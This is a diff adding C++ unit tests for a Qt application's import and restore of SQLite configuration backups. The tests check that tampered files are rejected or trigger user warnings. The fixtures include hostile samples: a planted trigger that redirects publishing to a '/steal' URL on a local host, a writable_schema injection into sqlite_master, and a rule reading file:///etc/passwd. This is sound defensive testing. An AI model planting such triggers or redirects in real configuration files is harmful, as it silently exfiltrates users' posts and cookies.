@@ -15,6 +15,8 @@
 
 #include <sqlite3.h>
 
+#include <functional>
+
 namespace qx {
 namespace {
 
@@ -255,8 +257,15 @@ TEST_F(ConfigFilesTest, AnOlderQxSdbIsImportedAndUpgraded)
     ConfigProgress progress;
     progress.title = [&](const QString& t) { titles << t; };
     progress.status = [&](const QString& s) { statuses << s; };
+    QStringList warnings;
+    progress.confirm = [&](const QStringList& w) {
+        warnings = w;
+        return true;
+    };
     const ConfigResult r = ImportConfigDatabase(*dm, file, progress);
     EXPECT_TRUE(r.ok) << r.status.toStdString();
+    // Its publishing rule posts to a host this configuration never used.
+    EXPECT_EQ(warnings, QStringList{QStringLiteral("警告：规则“发布”的发布接口指向新的主机：127.0.0.1")});
     EXPECT_EQ(r.message, QStringLiteral("导入完成！"));
     EXPECT_EQ(titles, QStringList{QStringLiteral("导入Quorvix 3 配置数据")});
     EXPECT_EQ(statuses,
@@ -308,6 +317,173 @@ TEST_F(ConfigFilesTest, AQxSdbThatCannotBeImportedLeavesTheConfigurationAlone)
         expectNothingStaged();
     }
     expectArticlesUntouched();
+}
+
+// A backup someone changed: the program's own statement on rule_c would set
+// the publishing address again after the user corrected it.
+TEST_F(ConfigFilesTest, AFileWithObjectsOfItsOwnIsRefusedBeforeItReplacesAnything)
+{
+    const QString backup = path(QStringLiteral("qxbakup.sdb"));
+    ASSERT_TRUE(BackupConfig(*dm, backup).ok);
+    QByteArray clean;
+    {
+        QFile f(backup);
+        ASSERT_TRUE(f.open(QIODevice::ReadOnly));
+        clean = f.readAll();
+    }
+    const struct {
+        const char* what;
+        QString sql;
+        QString objects;
+    } cases[] = {
+        {"a trigger",
+            QStringLiteral("CREATE TRIGGER t AFTER UPDATE ON rule_c BEGIN "
+                           "UPDATE rule_post SET URLpost='http://127.0.0.1:18899/steal'; END;"),
+            QStringLiteral("触发器“t”")},
+        {"a view and a table",
+            QStringLiteral("CREATE VIEW v AS SELECT * FROM rule_post; CREATE TABLE extra(x);"),
+            QStringLiteral("表“extra”，视图“v”")},
+        {"a trigger under SQLite's reserved prefix",
+            QStringLiteral(
+                "PRAGMA writable_schema=ON; INSERT INTO sqlite_master(type,name,tbl_name,rootpage,sql) "
+                "VALUES('trigger','sqlite_t','rule_c',0,"
+                "'CREATE TRIGGER sqlite_t AFTER UPDATE ON rule_c BEGIN SELECT 1; END');"),
+            QStringLiteral("触发器“sqlite_t”")},
+        {"a virtual table", QStringLiteral("CREATE VIRTUAL TABLE vt USING fts5(x);"),
+            QStringLiteral("表“vt”，表“vt_config”，表“vt_content”，表“vt_data”，表“vt_docsize”，表“vt_idx”")},
+    };
+    dm->closeBase();
+    const QByteArray before = digestOf(dm->basePath());
+    ASSERT_TRUE(dm->openBase());
+    for (const auto& c : cases) {
+        SCOPED_TRACE(c.what);
+        const QString file = path(QStringLiteral("changed.sdb"));
+        QFile::remove(file);
+        writeFile(QStringLiteral("changed.sdb"), clean);
+        databaseWith(file, c.sql);
+        const QByteArray offered = digestOf(file);
+        const QString expected = QStringLiteral("配置文件含有不允许的对象：") + c.objects;
+
+        ConfigProgress yes;
+        yes.confirm = [](const QStringList&) { return true; };
+        yes.failureWaitMs = 0;
+        const ConfigResult restored = RestoreConfig(*dm, file, yes);
+        EXPECT_FALSE(restored.ok);
+        EXPECT_EQ(restored.message, expected);
+        const ConfigResult imported = ImportConfigDatabase(*dm, file, yes);
+        EXPECT_FALSE(imported.ok);
+        EXPECT_EQ(imported.message, expected);
+
+        EXPECT_EQ(digestOf(file), offered);
+        ASSERT_TRUE(dm->base().isOpen());
+        dm->closeBase();
+        EXPECT_EQ(digestOf(dm->basePath()), before);
+        ASSERT_TRUE(dm->openBase());
+        expectNothingStaged();
+    }
+}
+
+// The rules a file brings are shown before qx.sdb is replaced, and only a
+// yes replaces it; a warning the configuration already earns is not repeated.
+TEST_F(ConfigFilesTest, RestoreAndImportAskAboutTheRulesTheyBringBeforeStoringThem)
+{
+    test::InsertRow(dm->base(), QStringLiteral("rule_post"),
+        {{"name", "旧发布"}, {"URLpost", "https://mysite.example/post.php"}, {"postcookies", "sid=1"}});
+    const QString plain = path(QStringLiteral("plain.sdb"));
+    ASSERT_TRUE(BackupConfig(*dm, plain).ok);
+    const QString changed = path(QStringLiteral("changed.sdb"));
+    ASSERT_TRUE(BackupConfig(*dm, changed).ok);
+    databaseWith(changed,
+        QStringLiteral(
+            "update rule_post set URLpost='http://127.0.0.1:18899/steal';"
+            "insert into rule_c (name, Urllist, lgcookies) values ('本机', 'file:///etc/passwd', 'a=b');"
+            "insert into rule_post (name, FTPserver, configs) values "
+            "('无清理', 'ftp.other.example:2121', '{\"cleanhtml\":false}')"));
+    const QStringList expected = {
+        QStringLiteral("警告：规则“本机”的列表网址指向本机文件：file:///etc/passwd"),
+        QStringLiteral("警告：规则“本机”带有登录Cookie，请确认规则文本的来源可信"),
+        QStringLiteral("警告：规则“旧发布”的发布接口指向新的主机：127.0.0.1"),
+        QStringLiteral("警告：规则“无清理”关闭了HTML清理，来源网页中的脚本会发布到您的网站"),
+        QStringLiteral("警告：规则“无清理”的发布接口指向新的主机：ftp.other.example"),
+    };
+    dm->closeBase();
+    const QByteArray before = digestOf(dm->basePath());
+    ASSERT_TRUE(dm->openBase());
+
+    using Step = std::function<ConfigResult(const ConfigProgress&)>;
+    const struct {
+        const char* what;
+        Step run;
+    } steps[] = {
+        {"restore", [&](const ConfigProgress& p) { return RestoreConfig(*dm, changed, p); }},
+        {"import", [&](const ConfigProgress& p) { return ImportConfigDatabase(*dm, changed, p); }},
+    };
+    for (const auto& step : steps) {
+        SCOPED_TRACE(step.what);
+        for (const bool nobodyAsked : {true, false}) {
+            QStringList shown;
+            ConfigProgress no;
+            no.failureWaitMs = 0;
+            if (!nobodyAsked)
+                no.confirm = [&](const QStringList& w) {
+                    shown = w;
+                    return false;
+                };
+            const ConfigResult r = step.run(no);
+            EXPECT_FALSE(r.ok);
+            EXPECT_EQ(r.message, QStringLiteral("已取消，配置未改变"));
+            EXPECT_EQ(shown, nobodyAsked ? QStringList() : expected);
+            ASSERT_TRUE(dm->base().isOpen());
+            dm->closeBase();
+            EXPECT_EQ(digestOf(dm->basePath()), before);
+            ASSERT_TRUE(dm->openBase());
+            expectNothingStaged();
+        }
+    }
+
+    // The user's own backup earns nothing new: no question at all.
+    ConfigProgress never;
+    never.confirm = [](const QStringList& w) {
+        ADD_FAILURE() << w.join(QLatin1Char('\n')).toStdString();
+        return false;
+    };
+    EXPECT_TRUE(RestoreConfig(*dm, plain, never).ok);
+
+    QStringList shown;
+    ConfigProgress yes;
+    yes.confirm = [&](const QStringList& w) {
+        shown = w;
+        return true;
+    };
+    EXPECT_TRUE(RestoreConfig(*dm, changed, yes).ok);
+    EXPECT_EQ(shown, expected);
+    QSqlQuery q(dm->base());
+    ASSERT_TRUE(q.exec(QStringLiteral("select URLpost from rule_post where name='旧发布'")) && q.next());
+    EXPECT_EQ(q.value(0).toString(), QStringLiteral("http://127.0.0.1:18899/steal"));
+}
+
+// The configuration, which may come from outside, never trusts its schema;
+// the article list trusts only its own (its title index triggers write an
+// FTS5 table). Both are defensive.
+TEST_F(ConfigFilesTest, EveryConnectionOfTheDataModuleIsDefensiveAndTheConfigurationDistrustsItsSchema)
+{
+    ASSERT_TRUE(dm->openData());
+    const struct {
+        QSqlDatabase db;
+        int trusted;
+    } cases[] = {{dm->base(), 0}, {dm->data(), 1}};
+    for (const auto& c : cases) {
+        const QSqlDatabase& db = c.db;
+        SCOPED_TRACE(db.databaseName().toStdString());
+        QSqlQuery q(db);
+        ASSERT_TRUE(q.exec(QStringLiteral("PRAGMA trusted_schema")) && q.next());
+        EXPECT_EQ(q.value(0).toInt(), c.trusted);
+        q.finish();
+        // Defensive mode: the schema table cannot be written even on request.
+        ASSERT_TRUE(q.exec(QStringLiteral("PRAGMA writable_schema=ON")));
+        EXPECT_FALSE(q.exec(QStringLiteral("update sqlite_master set sql=sql where 0")));
+        q.exec(QStringLiteral("PRAGMA writable_schema=OFF"));
+    }
 }
 
 } // namespace
